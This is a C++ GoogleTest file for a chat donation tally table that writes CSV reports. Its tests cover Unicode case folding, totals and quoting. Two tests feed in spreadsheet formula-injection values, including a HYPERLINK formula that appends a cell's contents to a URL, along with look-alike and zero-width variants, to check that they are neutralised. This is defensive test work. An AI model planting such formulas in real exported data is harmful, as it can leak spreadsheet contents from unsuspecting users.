#include "tally/table/tally_table.h"
#include "tally/testing/report_lines.h"
#include "tally/text.h"

#include "test_support.h"

#include <gtest/gtest.h>

#include <climits>

using namespace tally;

namespace {

using Lines = std::vector<std::u16string>;

} // namespace

TEST(TallyTable, ReportOfTheUsualExample)
{
    TallyTable table;
    const std::size_t mina = table.findOrAddName(u"Mina");
    const std::size_t rose = table.findOrAddItem(u"Rose");
    table.credit(mina, rose, 1200);
    table.credit(mina, table.findOrAddItem(u"Gold Star"), 15);
    table.findOrAddName(u"Jun"); // only spoke
    table.credit(table.findOrAddName(u"Hana"), rose, 30);
    EXPECT_EQ(
        buildReportLines(table), (Lines { u"NICK,Rose,Gold Star,SUM,", u"Mina,1200,15,1215,", u"Hana,30,0,30," }));
}

TEST(TallyTable, OnlyPositiveTotalsAreReported)
{
    TallyTable table;
    const std::size_t rose = table.findOrAddItem(u"Rose");
    const std::size_t star = table.findOrAddItem(u"Star");
    table.credit(table.findOrAddName(u"Zero"), rose, 0);
    const std::size_t mixed = table.findOrAddName(u"Mixed");
    table.credit(mixed, rose, 10);
    table.credit(mixed, star, -10);
    table.credit(table.findOrAddName(u"Minus"), star, -1);
    const std::size_t plus = table.findOrAddName(u"Plus");
    table.credit(plus, rose, 5);
    table.credit(plus, star, -4);
    EXPECT_EQ(buildReportLines(table), (Lines { u"NICK,Rose,Star,SUM,", u"Plus,5,-4,1," }));
}

TEST(TallyTable, NoDonationsGiveTheHeaderAlone)
{
    TallyTable table;
    table.findOrAddName(u"Jun");
    EXPECT_EQ(buildReportLines(table), (Lines { u"NICK,SUM," }));
}

TEST(TallyTable, CaseIsIgnoredAndTheFirstSpellingKept)
{
    TallyTable table;
    EXPECT_EQ(table.findOrAddName(u"Mina"), 0u);
    EXPECT_EQ(table.findOrAddName(u"Jun"), 1u);
    EXPECT_EQ(table.findOrAddName(u"MINA"), 0u);
    EXPECT_EQ(table.findOrAddName(u"mina"), 0u);
    // Full folding: "STRASSE" and "straße" fold alike; Greek final sigma folds to sigma.
    EXPECT_EQ(table.findOrAddName(u"straße"), 2u);
    EXPECT_EQ(table.findOrAddName(u"STRASSE"), 2u);
    EXPECT_EQ(table.findOrAddName(u"ΟΔΟΣ"), 3u);
    EXPECT_EQ(table.findOrAddName(u"οδος"), 3u);
    // Hangul has no case; the exact units decide.
    EXPECT_EQ(table.findOrAddName(u"미나"), 4u);
    EXPECT_EQ(table.names(), (Lines { u"Mina", u"Jun", u"straße", u"ΟΔΟΣ", u"미나" }));

    EXPECT_EQ(table.findOrAddItem(u"Rose"), 0u);
    EXPECT_EQ(table.findOrAddItem(u"ROSE"), 0u);
    EXPECT_EQ(table.findOrAddItem(u""), 1u);
    EXPECT_EQ(table.items(), (Lines { u"Rose", u"" }));
}

// Names and items of thousands of units (a long line's) are matched as short ones are, though
// their spellings and case keys are not indexed as such: "ß" × 1500 is a short text whose key is
// long, and meets "SS" × 1500 there.
TEST(TallyTable, LongNamesMatchAsShortOnesDo)
{
    TallyTable table;
    const std::u16string mina = u"Mina" + std::u16string(3000, u'a');
    const std::u16string sharp(1500, u'\u00DF');
    std::u16string capitals;
    for (int k = 0; k < 1500; ++k) {
        capitals += u"SS";
    }
    EXPECT_EQ(table.findOrAddName(mina), 0u);
    EXPECT_EQ(table.findOrAddName(u"MINA" + std::u16string(3000, u'A')), 0u);
    EXPECT_EQ(table.findOrAddName(mina + u"b"), 1u);
    EXPECT_EQ(table.findOrAddName(sharp), 2u);
    EXPECT_EQ(table.findOrAddName(capitals), 2u);
    EXPECT_EQ(table.findOrAddName(mina), 0u);
    EXPECT_EQ(table.findName(u"mina" + std::u16string(3000, u'A')), 0u);
    EXPECT_EQ(table.findName(capitals), 2u);
    EXPECT_EQ(table.findName(mina + u"c"), std::nullopt);
    EXPECT_EQ(table.names(), (Lines { mina, mina + u"b", sharp }));
}

// Rows from firstRow on move to the order of names and take their spelling there; a name of an
// earlier row, or met again, moves nothing; a name that matches no row gets one; a row that matches
// no name goes after. Cells and totals move with their rows, and every spelling still finds its row.
TEST(TallyTable, PlacedNamesMoveTheirRowsAndTakeTheirSpelling)
{
    const std::u16string longName = u"Long" + std::u16string(3000, u'a');
    const std::u16string longUpper = u"LONG" + std::u16string(3000, u'A');
    TallyTable table;
    for (const char16_t* name : { u"Earlier", u"Mina", u"Jun", u"Ara" }) {
        table.findOrAddName(name);
    }
    table.findOrAddName(longName);
    EXPECT_EQ(table.findOrAddName(u"MINA"), 1u);
    table.credit(0, 0, 1);
    table.credit(1, 0, 5);
    table.credit(2, 1, 7);
    table.credit(4, 1, 9);

    const std::vector<std::size_t> newRows
        = table.placeNames(1, { u"jun", u"earlier", longUpper, u"New", u"JUN", u"mina" });
    EXPECT_EQ(newRows, (std::vector<std::size_t> { 0, 4, 1, 5, 2 }));
    EXPECT_EQ(table.names(), (Lines { u"Earlier", u"jun", longUpper, u"New", u"mina", u"Ara" }));
    EXPECT_EQ(table.cell(0, 0), 1);
    EXPECT_EQ(table.cell(4, 0), 5);
    EXPECT_EQ(table.cell(1, 1), 7);
    EXPECT_EQ(table.cell(2, 1), 9);
    EXPECT_EQ(table.rowTotal(4), 5);
    EXPECT_EQ(table.rowTotal(3), 0);
    for (const auto& [name, row] : std::vector<std::pair<std::u16string, std::size_t>> { { u"Mina", 4 },
             { u"MINA", 4 }, { u"jun", 1 }, { u"Jun", 1 }, { longName, 2 }, { longUpper, 2 }, { u"new", 3 },
             { u"Ara", 5 }, { u"earlier", 0 } }) {
        EXPECT_EQ(table.findName(name), row) << toUtf8(name.substr(0, 8));
    }
    EXPECT_EQ(table.findOrAddName(u"Other"), 6u);
}

// Each platform matches as its own comparison does: ICU folds case alone, while Windows compares
// as its sort does, ignoring what does not sort (a soft hyphen) and taking a letter with a
// combining accent for the precomposed one.
TEST(TallyTable, CasePairsMatchAsThePlatformCompares)
{
    const struct {
        const char16_t* first;
        const char16_t* second;
        bool sameWithIcu;
        bool sameOnWindows;
    } pairs[] = {
        { u"Mina", u"MINA", true, true },
        { u"straße", u"STRASSE", true, true },
        { u"\uFB00", u"FF", true, true }, // the ligature ff
        { u"\u212A", u"k", true, true }, // the Kelvin sign
        { u"\u01C6", u"\u01C4", true, true }, // dž and DŽ
        { u"Mi\u00ADna", u"Mina", false, true }, // a soft hyphen
        { u"Ren\u00E9", u"Rene\u0301", false, true }, // é, and e with a combining acute accent
        { u"\u0131", u"I", false, false }, // dotless i
        { u"\uFF2D", u"m", false, false }, // a full-width M
        { u"미나", u"미나 ", false, false },
    };
    for (const auto& pair : pairs) {
        SCOPED_TRACE(toUtf8(pair.first) + " " + toUtf8(pair.second));
        TallyTable table;
        table.findOrAddName(pair.first);
        EXPECT_EQ(table.findOrAddName(pair.second) == 0, test::kWindows ? pair.sameOnWindows : pair.sameWithIcu);
    }
}

TEST(TallyTable, TotalsDoNotWrapAt32Bits)
{
    TallyTable table;
    const std::size_t whale = table.findOrAddName(u"Whale");
    const std::size_t rose = table.findOrAddItem(u"Rose");
    const std::size_t star = table.findOrAddItem(u"Star");
    for (int i = 0; i < 3; ++i) {
        table.credit(whale, rose, INT_MAX);
    }
    table.credit(whale, star, INT_MAX);
    EXPECT_EQ(buildReportLines(table), (Lines { u"NICK,Rose,Star,SUM,", u"Whale,6442450941,2147483647,8589934588," }));
}

TEST(TallyTable, FieldsWithCommasQuotesOrLineBreaksAreQuoted)
{
    TallyTable table;
    const std::size_t comma = table.findOrAddName(u"Kim, Mina");
    table.credit(comma, table.findOrAddItem(u"Rose \"red\""), 1);
    table.credit(comma, table.findOrAddItem(u""), 2);
    table.credit(table.findOrAddName(u"a\rb"), table.findOrAddItem(u"c\nd"), 3);
    table.credit(table.findOrAddName(u"plain 'name'"), 0, 4);
    EXPECT_EQ(buildReportLines(table),
        (Lines {
            u"NICK,\"Rose \"\"red\"\"\",,\"c\nd\",SUM,",
            u"\"Kim, Mina\",1,2,0,3,",
            u"\"a\rb\",0,0,3,3,",
            u"plain 'name',4,0,0,4,",
        }));
}

// Anyone in the chat chooses what a name or an item says, and a spreadsheet runs a field that
// begins like a formula: such a field is written as text behind a "'", quoted. Raw fields, for
// scripts, keep every field as it is. Numbers, negative ones included, are never touched.
TEST(TallyTable, FieldsThatLookLikeFormulasAreGuarded)
{
    const struct {
        std::u16string field;
        std::u16string guarded; // as the report writes it, its "," included
        std::u16string raw;
    } fields[] = {
        { u"=HYPERLINK(\"http://x/?\"&B2,\"확인\")", u"\"'=HYPERLINK(\"\"http://x/?\"\"&B2,\"\"확인\"\")\",",
            u"\"=HYPERLINK(\"\"http://x/?\"\"&B2,\"\"확인\"\")\"," },
        { u"+1", u"\"'+1\",", u"+1," },
        { u"-2+3", u"\"'-2+3\",", u"-2+3," },
        { u"@SUM(A1)", u"\"'@SUM(A1)\",", u"@SUM(A1)," },
        { u"\t=1", u"\"'\t=1\",", u"\t=1," },
        { u"\r=1", u"\"'\r=1\",", u"\"\r=1\"," },
        { u"a=b", u"a=b,", u"a=b," },
        { u" =1", u" =1,", u" =1," },
        { u"'=1", u"'=1,", u"'=1," },
        { u"", u",", u"," },
    };
    for (const auto& field : fields) {
        SCOPED_TRACE(toUtf8(field.field));
        TallyTable table;
        table.credit(table.findOrAddName(field.field), table.findOrAddItem(field.field), -5);
        table.credit(table.findOrAddName(u"Mina"), 0, 7);
        EXPECT_EQ(buildReportLines(table), (Lines { u"NICK," + field.guarded + u"SUM,", u"Mina,7,7," }));
        table.credit(0, 0, 10);
        EXPECT_EQ(buildReportLines(table, ReportFields::Raw),
            (Lines { u"NICK," + field.raw + u"SUM,", field.raw + u"5,5,", u"Mina,7,7," }));
        EXPECT_EQ(buildReportLines(table)[1], field.guarded + u"5,5,");
    }
}

namespace {

// A code page of the test's own that writes look-alikes of the signs as the signs they look like,
// as a best fit does, and leaves U+200B out, as ICU leaves out an ignorable character a code page
// lacks. Other characters outside ASCII become "?".
std::string lookAlikesAsSigns(std::u16string_view text)
{
    std::string bytes;
    for (const char16_t c : text) {
        switch (c) {
        case u'\uFF1D':
            bytes += '=';
            break;
        case u'\uFF0B':
            bytes += '+';
            break;
        case u'\uFF0D':
        case u'\u2212':
            bytes += '-';
            break;
        case u'\uFF20':
            bytes += '@';
            break;
        case u'\u200B':
            break;
        default:
            bytes += c < 0x80 ? static_cast<char>(c) : '?';
        }
    }
    return bytes;
}

} // namespace

// The guard decides on the bytes a field becomes in the report, so that no code page's conversion
// can begin a field with a sign that its text did not begin with. Raw fields stay as they are.
TEST(TallyTable, TheGuardDecidesOnWhatTheFieldBecomes)
{
    const struct {
        std::u16string field;
        bool guarded;
    } fields[] = {
        { u"\uFF1DHYPERLINK(\"http://x\",\"y\")", true },
        { u"\uFF0B1", true },
        { u"\uFF0D2", true },
        { u"\u22122", true },
        { u"\uFF20SUM(A1)", true },
        { u"\u200B=1", true }, // the first character left out, the second a sign
        { u"\u200B\u200B\u200B\u200B\u200B@1", true },
        { u"\u200B\U0001F339=1", false },
        { u"\u200B", false },
        { u"a\uFF1Db", false },
        { std::u16string { char16_t(0xD83C), u'\uFF1D' }, false }, // a lone surrogate becomes "?"
        { u"\uC548\uB155", false },
    };
    for (const auto& [field, guarded] : fields) {
        SCOPED_TRACE(toUtf8(field));
        TallyTable table;
        table.credit(table.findOrAddName(field), table.findOrAddItem(field), 5);
        std::u16string written = field;
        for (std::size_t at = 0; (at = written.find(u'"', at)) != std::u16string::npos; at += 2) {
            written.insert(at, 1, u'"');
        }
        const bool quoted
            = guarded || field.find(u'"') != std::u16string::npos || field.find(u',') != std::u16string::npos;
        written = quoted ? u"\"" + std::u16string(guarded ? u"'" : u"") + written + u"\"," : written + u",";
        EXPECT_EQ(buildReportLines(table, ReportFields::Guarded, lookAlikesAsSigns),
            (Lines { u"NICK," + written + u"SUM,", written + u"5,5," }));
        const Lines raw = buildReportLines(table, ReportFields::Raw);
        EXPECT_EQ(buildReportLines(table, ReportFields::Raw, lookAlikesAsSigns), raw);
        // Without an encoder the guard sees the text alone, which begins with no sign.
        EXPECT_EQ(buildReportLines(table), raw);
    }
}
